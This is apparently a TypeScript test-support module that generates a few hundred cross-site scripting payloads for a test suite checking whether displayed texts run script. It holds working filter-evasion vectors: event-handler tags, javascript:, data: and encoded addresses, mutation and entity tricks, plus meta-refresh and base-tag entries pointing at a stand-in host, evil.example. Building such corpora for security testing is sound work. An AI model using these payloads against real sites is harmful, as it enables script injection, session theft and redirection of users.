/*
 * Builds the list of script payloads that the script-vector tests deal out over the texts a screen
 * draws. Two pairs of tables are multiplied out, tag events by ways of writing a handler and
 * address attributes by script addresses, and payloads that fit neither pattern are added as they
 * stand. corpus() joins the groups in one set, once, when the module loads. Payloads built on CALL
 * can report a hit only where that function is exposed on the page's window.
 */
import { XSS_CALLBACK } from './reply-kinds';

// Script payloads in the forms filter-evasion lists collect: tags with event handlers, script addresses
// in every attribute that takes one, SVG and MathML, mutation tricks that turn harmless markup into
// script once re-parsed, and entity and case games. Each one calls the exposed callback (or opens a
// dialog) when it runs.

const CALL = `${XSS_CALLBACK}()`;

/**
 * Each pair is the inside of an opening tag and the event to hook. Attributes that help the event
 * fire sit with the tag, as src=x does for a load that fails. The hover, click and submit handlers
 * run only when something acts on the element. The 25 pairs times the six handler forms give 150
 * strings.
 */
const TAG_EVENTS: [string, string][] = [
  ['img src=x', 'onerror'],
  ['image src=x', 'onerror'],
  ['svg', 'onload'],
  ['body', 'onload'],
  ['iframe src=x', 'onload'],
  ['video src=x', 'onerror'],
  ['audio src=x', 'onerror'],
  ['input autofocus', 'onfocus'],
  ['select autofocus', 'onfocus'],
  ['textarea autofocus', 'onfocus'],
  ['details open', 'ontoggle'],
  ['marquee', 'onstart'],
  ['object data=x', 'onerror'],
  ['div', 'onmouseover'],
  ['a href=#', 'onclick'],
  ['style', 'onload'],
  ['link rel=stylesheet href=x', 'onerror'],
  ['embed src=x', 'onerror'],
  ['source src=x', 'onerror'],
  ['track src=x', 'onerror'],
  ['form', 'onsubmit'],
  ['button autofocus', 'onfocus'],
  ['keygen autofocus', 'onfocus'],
  ['isindex', 'onmouseover'],
  ['frameset', 'onload'],
];

/** How the handler is written: quoted, unquoted, split by odd white space or a slash, case-mixed. */
const HANDLER_FORMS: ((tag: string, event: string) => string)[] = [
  (t, e) => `<${t} ${e}="${CALL}">`,
  (t, e) => `<${t} ${e}=${CALL}>`,
  (t, e) => `<${t}/${e}=${CALL}>`,
  (t, e) => `<${t.toUpperCase()} ${e.toUpperCase()}='${CALL}'>`,
  (t, e) => `<${t}\n${e}\t=\n"${CALL}">`,
  (t, e) => `"><${t} ${e}=${CALL}>`,
];

/**
 * An entry goes straight after the opening bracket and must end in the attribute that takes the
 * address, so it may open an outer element first, as the svg one does.
 */
const ADDRESS_ATTRIBUTES = [
  'a href',
  'iframe src',
  'form action',
  'object data',
  'embed src',
  'base href',
  'button formaction',
  'area href',
  'math href',
  'svg><a xlink:href',
];
/**
 * These land between double quotes in corpus(), so an address holding a double quote would end its
 * attribute early. Ten attributes times these eight addresses give 80 strings.
 */
const ADDRESSES = [
  `javascript:${CALL}`,
  `JaVaScRiPt:${CALL}`,
  `java&#x09;script:${CALL}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${CALL}`,
  ` javascript:${CALL}`,
  `data:text/html,<script>${CALL}</script>`,
  `data:text/html;base64,${Buffer.from(`<script>parent.${CALL}</script>`).toString('base64')}`,
  `vbscript:msgbox(1)`,
];

/**
 * A payload that must carry a backslash doubles it here, since the template literal would
 * otherwise resolve the escape; the escaped dollar sign likewise keeps a literal placeholder
 * around the call. The https refresh and base entries run no script: they send the page, or its
 * relative addresses, to another host.
 */
const HAND_WRITTEN = [
  `<script>${CALL}</script>`,
  `<ScRiPt>${CALL}</sCrIpT>`,
  `<script src=data:,${CALL}></script>`,
  `<scr<script>ipt>${CALL}</scr</script>ipt>`,
  `</title><script>${CALL}</script>`,
  `</textarea><script>${CALL}</script>`,
  `</style><script>${CALL}</script>`,
  `<!--<img src="--><img src=x onerror=${CALL}//">`,
  `<noscript><p title="</noscript><img src=x onerror=${CALL}>">`,
  `<svg><style><img src=x onerror=${CALL}></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${CALL}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${CALL}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${CALL}>">`,
  `<svg><script>${CALL}</script></svg>`,
  `<svg><animate onbegin=${CALL} attributeName=x dur=1s>`,
  `<svg><set onbegin=${CALL} attributeName=x to=1>`,
  `<svg><a><animate attributeName=href values=javascript:${CALL} /><text x=20 y=20>x</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${CALL}'/></svg>#x"/>`,
  `<img srcset="x 1x, y 2x" onerror=${CALL}>`,
  `<picture><source srcset=x onerror=${CALL}><img src=x></picture>`,
  `<img src="x" srcset="javascript:${CALL}">`,
  `<img src=x:x onerror=&#x61;&#x6C;&#x65;&#x72;&#x74;(1)>`,
  `<img src=x onerror=\\u0061lert(1)>`,
  `<img src=x onerror=eval(atob('${Buffer.from(CALL).toString('base64')}'))>`,
  `<img src=x onerror="window['${XSS_CALLBACK}']()">`,
  `<img src=x onerror=top[\`${XSS_CALLBACK}\`]()>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${CALL}">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<base href="https://evil.example/">`,
  `<iframe srcdoc="<script>parent.${CALL}</script>">`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.${CALL}&gt;">`,
  `<object type="text/html" data="data:text/html,<script>parent.${CALL}</script>">`,
  `<div style="background:url(javascript:${CALL})">`,
  `<div style="width:expression(${CALL})">`,
  `<x contenteditable onfocus=${CALL} autofocus>`,
  `<a href="javas&#99;ript:${CALL}">tap</a>`,
  `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${CALL}">tap</a>`,
  `<a href="jav&#x0A;ascript:${CALL}">tap</a>`,
  `&lt;img src=x onerror=${CALL}&gt;`,
  `&#60;img src=x onerror=${CALL}&#62;`,
  `\\x3cimg src=x onerror=${CALL}\\x3e`,
  `%3Cimg%20src%3Dx%20onerror%3D${CALL}%3E`,
  `{{constructor.constructor('${CALL}')()}}`,
  `\${${CALL}}`,
  `'-${CALL}-'`,
  `";${CALL};//`,
  `<template><img src=x onerror=${CALL}></template>`,
  `<slot onclick=${CALL}>x</slot>`,
  `<dialog open onclose=${CALL}>`,
  `<img src=x onerror=${CALL}//`,
  `<img/src/onerror=${CALL}>`,
  `<img src=\`x\`onerror=${CALL}>`,
  `<svg onload=${CALL}//`,
];

function corpus(): string[] {
  const vectors = new Set<string>();
  for (const [tag, event] of TAG_EVENTS) for (const form of HANDLER_FORMS) vectors.add(form(tag, event));
  // The closing tag is the entry's text up to the first space or bracket: "a href" closes with a,
  // and the nested svg entry closes with svg, leaving its inner link for the parser to close.
  for (const attribute of ADDRESS_ATTRIBUTES)
    for (const address of ADDRESSES) vectors.add(`<${attribute}="${address}">tap</${attribute.split(/[ >]/)[0]}>`);
  HAND_WRITTEN.forEach((v) => vectors.add(v));
  return [...vectors];
}

/**
 * The order is fixed, because a set keeps insertion order. The tests rely on that: they deal by
 * index, continue the next visit where the last one stopped, and print the length in their titles.
 */
export const XSS_VECTORS: readonly string[] = corpus();
